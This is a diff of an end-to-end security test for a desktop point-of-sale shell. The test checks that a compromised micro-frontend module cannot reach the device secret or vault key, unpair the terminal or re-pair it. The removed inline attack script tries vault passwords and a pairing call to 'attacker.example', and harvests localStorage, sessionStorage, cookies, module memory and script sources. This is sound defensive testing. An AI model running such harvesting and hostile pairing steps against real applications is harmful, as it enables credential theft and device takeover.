@@ -3,74 +3,37 @@ import path from 'node:path';
 
 import { describe, expect, test } from 'vitest';
 
-import { CALL_HOST_JS, type RunningApp } from '../support/app';
+import type { RunningApp } from '../support/app';
 import { pairedState, pairedSuite, SLOW, waitForBoot } from '../support/pairedShell';
 
-// A compromised module runs in the page's own JavaScript world: the attack
-// below runs there too (as a WebDriver script, which shares that world), on a
-// paired terminal, through every route the page has to the host.
+// A compromised module, loaded by the paired shell like any other remote (a
+// library the registry lists), tries every route the page has to the host on
+// a paired terminal: it is built for the tests only (e2e/remotes/intruso).
 const { backend, pool } = pairedSuite();
 
 // What the page shipped before the pairing moved into the host.
 const FORMER_PAGE_VAULT_PASSWORD = 'quorvel-desk-amber-linkage-chests-r7';
 const VAULT_FILE = 'tavrion-pairing.vault';
+const INTRUDER = {
+  id: 'intruso',
+  label: 'Modulo comprometido',
+  kind: 'library',
+  remoteName: 'pdv_intruso',
+  remoteUrl: '/mfe/intruso/remoteEntry.js',
+  modulePath: './module',
+};
+const TEST_REMOTES_DIST = path.resolve(__dirname, '../../build/e2e-remotes');
 
 type Reply = { ok: boolean; value?: unknown; error?: string } | { noReply: true };
+type Loot = { attempts: Record<string, Reply>; overheard: string[]; storage: string[]; memory: string; scripts: string };
 
-const ATTACK = `
-const [vaultPath, passwords, done] = arguments;
-${CALL_HOST_JS}
-const overheard = [];
-// Everything posted to the window but the attack's own calls (marked "probe").
-window.addEventListener('message', (event) => {
-  if (event.data && event.data.probe === true) return;
-  try { overheard.push(JSON.stringify(event.data)); } catch { overheard.push(String(event.data)); }
-});
-const withDeadline = (promise, ms = 8000) => Promise.race([promise, new Promise((resolve) => setTimeout(() => resolve({ noReply: true }), ms))]);
-(async () => {
-  const attempts = {};
-  const attempt = async (name, cmd, args) => { attempts[name] = await withDeadline(callHost(cmd, args, { probe: true })); };
-  // The desktop bridge, as the shell's own library calls it.
-  for (const [i, password] of passwords.entries()) {
-    await attempt('vault by name, password ' + i, 'vault.initialize', { path: 'tavrion-pairing.vault', password });
-    await attempt('vault by path, password ' + i, 'vault.initialize', { path: vaultPath, password });
-  }
-  await attempt('vault by dotted path', 'vault.initialize', { path: vaultPath.replace('/tavrion-pairing.vault', '/./tavrion-pairing.vault'), password: passwords[0] });
-  await attempt('identity', 'pairing.identity', {});
-  await attempt('device token', 'pairing.device_token', {});
-  await attempt('heartbeat', 'pairing.heartbeat', {});
-  await attempt('remove: wipe', 'pairing.remove', { reason: 'wipe' });
-  await attempt('remove: disable', 'pairing.remove', { reason: 'disable' });
-  await attempt('remove: auth-expired', 'pairing.remove', { reason: 'auth-expired' });
-  await attempt('pair elsewhere', 'pairing.pair', { endpoint: 'https://attacker.example/device/v1/pair', payload: { pairCode: '000-000' } });
-  // Raw bridge messages without a port of their own, and with another id scheme.
-  window.postMessage({ type: 'brenko:invoke', id: 1, cmd: 'pairing.identity', args: {}, probe: true }, '*');
-  window.postMessage({ type: 'brenko:invoke', id: 'x', cmd: 'pairing.device_token', argsJson: '{}', probe: true }, '*');
-  // The page's storage and its own memory of the shell's modules.
-  const storage = [JSON.stringify({ ...localStorage }), JSON.stringify({ ...sessionStorage }), document.cookie];
-  const seen = new WeakSet();
-  const memory = [];
-  const walk = (value, depth) => {
-    if (typeof value === 'string') { memory.push(value); return; }
-    if (value === null || typeof value !== 'object' || depth > 4 || seen.has(value) || memory.length > 200000) return;
-    seen.add(value);
-    let names = [];
-    try { names = Object.getOwnPropertyNames(value); } catch { return; }
-    for (const name of names.slice(0, 500)) {
-      let member;
-      try { member = value[name]; } catch { continue; }
-      walk(member, depth + 1);
-    }
-  };
-  for (const name of Object.getOwnPropertyNames(window)) {
-    if (/^webpackChunk|^__|^mfe|^rspack|federation/i.test(name)) { try { walk(window[name], 0); } catch {} }
-  }
-  const scripts = [];
-  for (const script of document.scripts) if (script.src) scripts.push(await fetch(script.src).then((r) => r.text(), () => ''));
-  await new Promise((resolve) => setTimeout(resolve, 1500));
-  done({ attempts, overheard, storage, memory: memory.join('\\n'), scripts: scripts.join('\\n') });
-})();
-`;
+/** Lists the compromised module after the tenant's own remotes. */
+function serveIntruder(): void {
+  const service = backend().service;
+  service.remotes.serveFolder(INTRUDER.id, path.join(TEST_REMOTES_DIST, INTRUDER.id));
+  const registry = service.registry as unknown as { entries(): unknown[]; setEntries(list: unknown[] | null): void };
+  registry.setEntries([...registry.entries(), INTRUDER]);
+}
 
 function dataDir(app: RunningApp): string {
   const root = path.join(app.home.root, 'data');
@@ -80,23 +43,26 @@ function dataDir(app: RunningApp): string {
 }
 
 describe('a compromised module in the page', () => {
-  test('never obtains the device secret or the vault key, and cannot unpair the terminal or replace its vault', async () => {
+  test('never obtains the device secret or the vault key, and cannot unpair the terminal, replace its vault or pair it anew', async () => {
+    serveIntruder();
     const home = pool.home();
     const app = await pool.launch(home, [backend().issueDeepLink({ withPairCode: false })]);
     await waitForBoot(app);
+    await app.session.waitFor(async () => (await app.session.execute<boolean>('return !!window.__intruso;')) || undefined, 'the compromised module', SLOW);
     const dir = dataDir(app);
     const vaultFile = path.join(dir, VAULT_FILE);
     const secrets = [...backend().devices.values()].map((device) => device.deviceSecret as string);
     expect(secrets).toHaveLength(1);
     const [secret] = secrets as [string];
 
-    const loot = await app.session.executeAsync<{
-      attempts: Record<string, Reply>;
-      overheard: string[];
-      storage: string[];
-      memory: string;
-      scripts: string;
-    }>(ATTACK, vaultFile, [FORMER_PAGE_VAULT_PASSWORD, 'senha-errada']);
+    // The attacker holds real material of the vendor's pairing service: a code and a link never given to this host.
+    const material = {
+      pairCode: backend().issuePairCode(),
+      pairingLink: backend().issueDeepLink({ withPairCode: false }),
+      vaultPath: vaultFile,
+      passwords: [FORMER_PAGE_VAULT_PASSWORD, 'senha-errada'],
+    };
+    const loot = await app.session.executeAsync<Loot>('window.__intruso.attack(arguments[0]).then(arguments[1]);', material);
 
     // Every vault route to the terminal's vault is refused with a clear error.
     for (const [name, reply] of Object.entries(loot.attempts).filter(([name]) => name.startsWith('vault'))) {
@@ -108,7 +74,13 @@ describe('a compromised module in the page', () => {
     for (const reason of ['wipe', 'disable', 'auth-expired']) {
       expect(loot.attempts[`remove: ${reason}`], reason).toMatchObject({ ok: false, error: expect.stringMatching(/^pareamento mantido/) });
     }
-    expect(loot.attempts['pair elsewhere']).toMatchObject({ ok: false, error: expect.stringMatching(/not allowed/) });
+    // Pairing anew needs a link the host itself received: a real code or link in the page's hands is refused
+    // before any request leaves the host, and the page cannot put a link into the host's hands.
+    for (const name of ['pair elsewhere', 'pair with a real code', 'pair with a real link']) {
+      expect(loot.attempts[name], name).toMatchObject({ ok: false, error: expect.stringMatching(/^este terminal já está pareado/) });
+    }
+    expect(loot.attempts['deep links waiting']).toEqual({ ok: true, value: null });
+    expect(backend().devices.size).toBe(1);
 
     // The secret and the vault key are nowhere the page can look.
     const everything = {
